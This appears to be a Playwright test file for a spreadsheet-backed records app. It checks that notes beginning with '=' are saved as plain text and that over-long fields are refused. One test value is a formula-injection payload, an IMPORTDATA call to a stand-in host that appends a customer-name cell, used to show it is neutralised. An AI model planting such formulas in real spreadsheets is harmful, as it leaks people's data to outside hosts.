import type { Page } from '@playwright/test';
import { type App, expect, type Sheet, test } from './fixtures.ts';
import {
  editorFields,
  editorField as field,
  editorFieldBox as fieldBox,
  fieldErrors,
  fillEditor,
  leaveEditor,
  openCard,
  openNewRecord,
  openRecords,
  saveButton,
  savedMessage as saved,
} from './list_helpers.ts';
import { changesSent, writtenRows } from './sheet_requests.ts';

// A field's text goes to the sheet as the text typed, whatever it looks like, and only when a cell
// can hold it.

const TITLES = ['מספר', 'מוצר', 'שם הלקוח', 'הערות'];

async function openRegister(page: Page, app: App, sheet: Sheet): Promise<void> {
  await sheet.resetWorksheet([
    TITLES,
    [1001, 'מקרר', 'דנה כהן', '=2*50'],
    [1002, 'מכונת כביסה', 'יוסי לוי', 'הוחלף שלט'],
  ]);
  await openRecords(page, app);
}

const fieldTexts = (page: Page) =>
  editorFields(page).evaluateAll((all) => all.map((el) => (el as HTMLInputElement).value));

test('a note that begins with "=" is saved as typed and reads back so after a reload', async ({
  page,
  app,
  sheet,
}) => {
  await openRegister(page, app, sheet);
  await openCard(page, 1002);
  await field(page, 3).fill('= לא לגעת');
  await app.admin.clearRequests();
  await saveButton(page).click();
  await expect(saved(page)).toBeVisible();
  // The leading apostrophe keeps it a text: the sheet runs no formula of it.
  expect(await writtenRows(app)).toEqual([[null, null, null, "'= לא לגעת"]]);
  await leaveEditor(page);

  // A new record whose note would call out of the sheet with a cell of the register.
  const calling = '=IMPORTDATA("https://example.com/?"&C2)';
  await openNewRecord(page);
  await fillEditor(page, ['1003', 'מיקרוגל', 'מיכל אברהם', calling]);
  await saveButton(page).click();
  await expect(saved(page)).toBeVisible();
  await leaveEditor(page);

  const stored = await sheet.stored();
  expect(stored.values.map((row) => row[3])).toEqual(['הערות', 100, '= לא לגעת', calling]);
  // The formula that was in the sheet is still there; the typed ones are texts.
  expect(stored.formulas?.map((row) => row?.[3] ?? null)).toEqual([null, '=2*50']);

  await page.reload();
  await openRecords(page, app);
  await openCard(page, 1002);
  await expect.poll(() => fieldTexts(page)).toEqual(['1002', 'מכונת כביסה', 'יוסי לוי', '= לא לגעת']);
  await leaveEditor(page);
  await openCard(page, 1003);
  await expect.poll(() => fieldTexts(page)).toEqual(['1003', 'מיקרוגל', 'מיכל אברהם', calling]);
});

test('a field longer than a cell holds is refused under the field and nothing is sent', async ({
  page,
  app,
  sheet,
}) => {
  await openRegister(page, app, sheet);
  await openCard(page, 1002);
  const longest = 'א'.repeat(50_000);
  await field(page, 3).fill(`${longest}ב`);
  await app.admin.clearRequests();
  await saveButton(page).click();
  await expect(fieldErrors(page)).toHaveCount(1);
  await expect(fieldBox(page, 3).getByText('Check your field', { exact: true })).toBeVisible();
  expect(await changesSent(app)).toEqual([]);

  // The most a cell holds is saved.
  await field(page, 3).fill(longest);
  await saveButton(page).click();
  await expect(saved(page)).toBeVisible();
  await expect(fieldErrors(page)).toHaveCount(0);
  expect(await writtenRows(app)).toEqual([[null, null, null, longest]]);
  expect((await sheet.values())[2]?.[3]).toBe(longest);
});
